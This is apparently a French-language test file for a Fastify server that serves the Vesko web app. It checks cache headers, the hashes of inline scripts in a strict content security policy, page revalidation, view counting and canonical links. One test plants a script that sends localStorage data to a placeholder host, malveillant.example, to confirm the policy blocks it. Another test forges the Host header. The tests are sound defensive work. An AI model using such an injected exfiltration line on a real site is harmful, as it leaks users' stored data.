// Le site web servi par le serveur : cache selon l'empreinte, revalidation des pages,
// politique de contenu avec l'empreinte de chaque script en ligne, adresses d'écrans.
import { createHash } from 'node:crypto'
import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs'
import http from 'node:http'
import os from 'node:os'
import path from 'node:path'

import Fastify from 'fastify'

import { PAGE_SANS_APPLICATION } from '../pages'
import { enregistrerSite } from '../rendu/site'
import { appeler, type Banc, connecter, demarrerBanc } from './banc'

const SCRIPT = 'window.__essai = 1'
const PAQUET = 'index-0123456789abcdef0123456789abcdef.js'

let banc: Banc
let web: string

beforeAll(async () => {
  web = mkdtempSync(path.join(os.tmpdir(), 'vesko-web-'))
  mkdirSync(path.join(web, '_expo', 'static', 'js', 'web'), { recursive: true })
  writeFileSync(
    path.join(web, 'index.html'),
    `<!DOCTYPE html><html><head><title>Vesko</title><script>${SCRIPT}</script>` +
      `<script type="application/json">{"a":1}</script></head>` +
      `<body><div id="root"></div><script src="/_expo/static/js/web/${PAQUET}" defer></script></body></html>`,
  )
  writeFileSync(path.join(web, '_expo', 'static', 'js', 'web', PAQUET), 'console.log(1)')
  writeFileSync(path.join(web, 'sw.js'), 'self.addEventListener("fetch", () => {})')
  banc = await demarrerBanc({ dossierWeb: web })
})

afterAll(async () => {
  await banc.fermer()
  rmSync(web, { recursive: true, force: true })
})

const lire = (chemin: string, entetes: Record<string, string> = {}) =>
  fetch(banc.origine + chemin, { headers: { accept: 'text/html', ...entetes } })

describe('en-têtes du site', () => {
  it.each([
    [`/_expo/static/js/web/${PAQUET}`, 'public, max-age=31536000, immutable'],
    ['/sw.js', 'no-cache'],
    ['/', 'public, max-age=0, must-revalidate, s-maxage=5, stale-while-revalidate=30'],
    // Les résultats sont dessinés comme l'accueil : un cache partagé les garde quelques secondes.
    [
      '/recherche?texte=velo',
      'public, max-age=0, must-revalidate, s-maxage=5, stale-while-revalidate=30',
    ],
    ['/favoris', 'no-cache'],
  ])('%s : Cache-Control %s', async (chemin, cache) => {
    const reponse = await lire(chemin)
    expect(reponse.status).toBe(200)
    expect(reponse.headers.get('cache-control')).toBe(cache)
    expect(reponse.headers.get('x-content-type-options')).toBe('nosniff')
    expect(reponse.headers.get('referrer-policy')).toBe('same-origin')
  })

  it.each(['/', '/favoris', '/a/12-velo', '/conditions'])(
    '%s : politique de contenu stricte, empreinte du script en ligne',
    async (chemin) => {
      const reponse = await lire(chemin)
      const politique = reponse.headers.get('content-security-policy') ?? ''
      const page = await reponse.text()
      // Chaque script en ligne exécutable de la page servie, et lui seul, a son empreinte.
      const enLigne = [...page.matchAll(/<script>([\s\S]*?)<\/script>/g)].map(
        ([, code]) => `'sha256-${createHash('sha256').update(code).digest('base64')}'`,
      )
      const scripts = /script-src ([^;]*)/.exec(politique)?.[1] ?? ''
      expect(scripts).toMatch(/^'self'( 'sha256-[A-Za-z0-9+/=]+')*$/)
      for (const empreinte of enLigne) expect(scripts).toContain(empreinte)
      if (chemin !== '/conditions') {
        // Pages de l'application : ni plus ni moins que leurs scripts en ligne.
        expect(scripts.split(' ').sort()).toEqual(["'self'", ...new Set(enLigne)].sort())
        const empreinte = createHash('sha256').update(SCRIPT).digest('base64')
        expect(scripts).toContain(`'sha256-${empreinte}'`)
      }
      expect(politique).not.toContain('unsafe-eval')
      expect(politique).toContain("frame-ancestors 'none'")
      expect(politique).toContain("worker-src 'self'")
      expect(politique).toContain("default-src 'self'")
    },
  )

  it('un script glissé dans le contenu d’une page n’est pas dans sa politique', async () => {
    const app = Fastify()
    const site = await enregistrerSite(app, {
      dossierWeb: web,
      pageSansApplication: PAGE_SANS_APPLICATION,
    })
    const intrus = 'fetch("https://malveillant.example/?" + localStorage.length)'
    app.get('/inseree', (requete, reponse) =>
      site.servirPage(
        requete,
        reponse,
        site.modele.replace(
          '<div id="root"></div>',
          `<div id="root"><script>${intrus}</script></div>`,
        ),
      ),
    )
    try {
      const origine = await app.listen({ port: 0, host: '127.0.0.1' })
      const reponse = await fetch(`${origine}/inseree`)
      const politique = reponse.headers.get('content-security-policy') ?? ''
      const empreinte = (code: string) => createHash('sha256').update(code).digest('base64')
      expect(await reponse.text()).toContain(intrus)
      expect(politique).toContain(`'sha256-${empreinte(SCRIPT)}'`)
      expect(politique).not.toContain(`'sha256-${empreinte(intrus)}'`)
    } finally {
      await app.close()
    }
  })

  it('la page de l’application se revalide : 304 tant qu’elle n’a pas changé', async () => {
    const premiere = await lire('/favoris')
    const marque = premiere.headers.get('etag')
    expect(marque).toBeTruthy()
    expect((await lire('/favoris', { 'if-none-match': marque! })).status).toBe(304)
    expect((await lire('/favoris', { 'if-none-match': 'W/"autre"' })).status).toBe(200)
  })

  it.each(['/favoris', '/messages/3', '/recherche?texte=moto&prixMax=5000', '/services'])(
    '%s répond la page de l’application',
    async (chemin) => {
      const reponse = await lire(chemin)
      expect(reponse.status).toBe(200)
      expect(await reponse.text()).toContain('<div id="root">')
    },
  )

  it('l’API inconnue reste une erreur JSON', async () => {
    const reponse = await lire('/api/v1/inconnue')
    expect(reponse.status).toBe(404)
    expect(reponse.headers.get('content-type')).toContain('application/json')
  })
})

describe('vues d’une annonce dont la page est dessinée par le serveur', () => {
  // Une annonce que rien d'autre ne lit ici ; le compteur est relu sans compter de vue, depuis
  // une autre adresse que celle du serveur (qui dessine les pages).
  async function annonceNeuve(rang: number) {
    const anonyme = banc.api()
    const garoua = (await anonyme.villes()).find((v) => v.nom === 'Garoua')!
    return (await anonyme.annonces(garoua.id)).elements.at(-rang)!.id
  }
  const vues = async (id: number) =>
    (
      (
        await appeler(banc, 'GET', `/api/v1/annonces/${id}`, {
          entetes: { 'x-sans-vue': '1' },
          depuis: '127.0.0.9',
        })
      ).corps.data as { vues: number }
    ).vues
  const page = async (id: number, agent = 'Mozilla/5.0') => {
    const reponse = await lire(`/a/${id}`, { 'user-agent': agent })
    expect(reponse.status).toBe(200)
    expect(await reponse.text()).toContain('data-testid="ouvrir-application"')
  }

  it('ni l’aperçu du serveur ni un robot d’aperçu de lien ne comptent de vue', async () => {
    const id = await annonceNeuve(1)
    const avant = await vues(id)
    await page(id)
    await page(id, 'WhatsApp/2.23.20.0')
    await page(id, 'facebookexternalhit/1.1')
    expect(await vues(id)).toBe(avant)
  })

  it('lecteur connecté : la page puis l’application comptent une seule vue, une fois par jour', async () => {
    const id = await annonceNeuve(2)
    const avant = await vues(id)
    const lecteur = await connecter(banc, '659100001')
    await page(id)
    await lecteur.api.annonce(id)
    await page(id)
    await lecteur.api.annonce(id)
    expect(await vues(id)).toBe(avant + 1)
  })

  it('lecteur sans compte : l’application compte sa vue, une par adresse et par jour', async () => {
    const id = await annonceNeuve(3)
    const avant = await vues(id)
    await page(id)
    const compter = (depuis: string) =>
      appeler(banc, 'POST', `/api/v1/annonces/${id}/vue`, { depuis })
    expect((await compter('127.0.0.21')).statut).toBe(204)
    await compter('127.0.0.21')
    await compter('127.0.0.22')
    expect(await vues(id)).toBe(avant + 2)
  })

  it('une vue pour une annonce inconnue : 404 en français', async () => {
    const reponse = await appeler(banc, 'POST', '/api/v1/annonces/999999/vue')
    expect(reponse.statut).toBe(404)
    expect(reponse.corps.message).toBe('Annonce introuvable.')
  })
})

describe('accueil dessiné', () => {
  /** GET brut : fetch ne laisse pas choisir l'en-tête Host. */
  const brut = (b: Banc, chemin: string, entetes: Record<string, string>) =>
    new Promise<{ statut: number; texte: string }>((fini, echec) => {
      const url = new URL(b.origine)
      http
        .get(
          {
            host: url.hostname,
            port: url.port,
            path: chemin,
            headers: { accept: 'text/html', ...entetes },
          },
          (reponse) => {
            let texte = ''
            reponse.setEncoding('utf8')
            reponse.on('data', (morceau: string) => (texte += morceau))
            reponse.on('end', () => fini({ statut: reponse.statusCode ?? 0, texte }))
          },
        )
        .on('error', echec)
    })
  const canonique = (texte: string) => /<link rel="canonical" href="([^"]*)">/.exec(texte)?.[1]

  it('son lien canonique vient de l’adresse du serveur, jamais de l’en-tête Host', async () => {
    const { statut, texte } = await brut(banc, '/', { host: 'malveillant.example' })
    expect(statut).toBe(200)
    expect(canonique(texte)).toBe(`${banc.origine}/`)
    expect(texte).not.toContain('malveillant.example')
  })

  it('son lien canonique suit l’origine publique réglée', async () => {
    const b = await demarrerBanc({ dossierWeb: web, serveur: { site: 'https://vesko.example/' } })
    try {
      const { texte } = await brut(b, '/', { host: 'malveillant.example' })
      expect(canonique(texte)).toBe('https://vesko.example/')
    } finally {
      await b.fermer()
    }
  })

  it.each(['%', '%E0%A4%A', 'abc', '12%'])(
    'un cookie de ville illisible (vesko_ville=%s) dessine la ville par défaut',
    async (valeur) => {
      const { statut, texte } = await brut(banc, '/', { cookie: `vesko_ville=${valeur}` })
      expect(statut).toBe(200)
      expect(texte).toContain('Annonces récentes à Garoua')
    },
  )
})

describe('application web absente pendant un export', () => {
  it('chaque page répond 503 avec une page en français, puis revient avec la page', async () => {
    const index = path.join(web, 'index.html')
    const page = readFileSync(index, 'utf8')
    rmSync(index)
    try {
      for (const chemin of ['/', '/favoris', '/a/12-velo', '/index.html']) {
        const reponse = await lire(chemin)
        expect([chemin, reponse.status]).toEqual([chemin, 503])
        expect(reponse.headers.get('content-type')).toMatch(/^text\/html/)
        const texte = await reponse.text()
        expect(texte).toContain('<html lang="fr">')
        expect(texte).toContain('Application web pas encore construite')
      }
    } finally {
      writeFileSync(index, page)
    }
    const revenue = await lire('/favoris')
    expect(revenue.status).toBe(200)
    expect(await revenue.text()).toContain(SCRIPT)
  })
})
